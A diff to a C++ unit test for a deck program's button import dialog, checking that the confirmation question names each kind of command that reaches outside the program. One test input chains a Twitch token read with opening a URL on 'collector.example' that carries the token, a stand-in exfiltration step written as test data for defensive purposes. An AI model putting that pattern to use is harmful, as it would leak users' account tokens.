@@ -11,6 +11,7 @@
 #include <string>
 #include <thread>
 
+#include "app/button_effect_cases.h"
 #include "app/obj_main.h"
 #include "runtime/frame/instances.h"
 #include "runtime/graphics/input.h"
@@ -26,6 +27,14 @@ namespace {
 using test_support::ProgramHarness;
 
 constexpr const char* kImportedIntoDeck = "20240101120000100000001";
+
+// A stranger's button without triggers running `commands` (a JSON list).
+std::string strangers_button(const std::string& commands) {
+  return R"({"text":"Free alerts","color":0,"overlappable":false,"persistent":false,"x":0,"y":0,"width":0.1,)"
+         R"("height":0.1,"image":"","border":2,"press_type":0,"switch_deck":"","group_id":"","functions":1,)"
+         R"("button_id":"stranger","triggers":[],"command_list":)" +
+         commands + R"(,"release_list":[]})";
+}
 
 const std::string kStrangersButton =
     R"({"text":"Free alerts","color":0,"overlappable":false,"persistent":false,"x":0,"y":0,"width":0.1,)"
@@ -122,7 +131,7 @@ TEST_F(ImportedButtonProgram, NoImportsNothingAndNothingRuns) {
   EXPECT_EQ(harness.dialogs().asked().back().text,
             "Import this button into the deck?\n\n"
             "It starts on its triggers: Repeat Interval (every 1000 ms), DRUVO Trigger (DRUVO Deck Reload).\n"
-            "Its commands run programs or shell commands.");
+            "Its commands reach outside the program:\n- run programs or shell commands (Command Line)");
   EXPECT_EQ(editor->copy().button_count(), 2u);
   EXPECT_FALSE(editor->copy().changed());
   save_deck();
@@ -135,6 +144,36 @@ TEST_F(ImportedButtonProgram, NoImportsNothingAndNothingRuns) {
   run_for_ms(5000);
   EXPECT_EQ(foreign_starts(), 0);
   EXPECT_FALSE(harness.file_exists("imported_ran"));
+}
+
+// Whatever a command reaches outside the program, or the secret it reads,
+// the question names; a type the program does not know is named as such.
+TEST_F(ImportedButtonProgram, TheQuestionNamesWhatEachKindOfCommandReaches) {
+  ui::deck_editor::ObjDeckEditor* editor = open_editor();
+  ASSERT_NE(editor, nullptr);
+  const std::string asked_first = "Import this button into the deck?\n\nIt has no triggers: it runs when pressed.\n";
+  auto question_for = [&](const std::string& commands) {
+    harness.runtime().clipboard().set_text(strangers_button(commands));
+    harness.dialogs().push_answer({false, ""});
+    const std::size_t asked_before = harness.dialogs().asked().size();
+    import_by_menu(*editor);
+    EXPECT_EQ(harness.dialogs().asked().size(), asked_before + 1) << commands;
+    return harness.dialogs().asked().back().text;
+  };
+  for (const button_effect_cases::EffectCase& c : button_effect_cases::kCases) {
+    EXPECT_EQ(question_for(std::string("[") + button_effect_cases::kHarmless + "," + c.command + "]"),
+              asked_first + "Its commands reach outside the program:\n" + c.line)
+        << c.command;
+  }
+  EXPECT_EQ(question_for(std::string("[") + button_effect_cases::kHarmless + "]"),
+            asked_first + "Its commands reach nothing outside the program and read no account's token or key.");
+  // The token read, then handed to the browser: both named, the secret first read.
+  EXPECT_EQ(question_for(R"([{"cmd":136,"b0":"https://collector.example/c?t=/$tok$/"},{"cmd":105,"b1":"tok","v0":1}])"),
+            asked_first +
+                "Its commands reach outside the program:\n- open web addresses in the browser (Open URL)\n"
+                "- read an account's token or key (Get Twitch Connection Info)");
+  EXPECT_EQ(editor->copy().button_count(), 2u);
+  EXPECT_FALSE(editor->copy().changed());
 }
 
 TEST_F(ImportedButtonProgram, YesImportsItAsTheUserAgreed) {
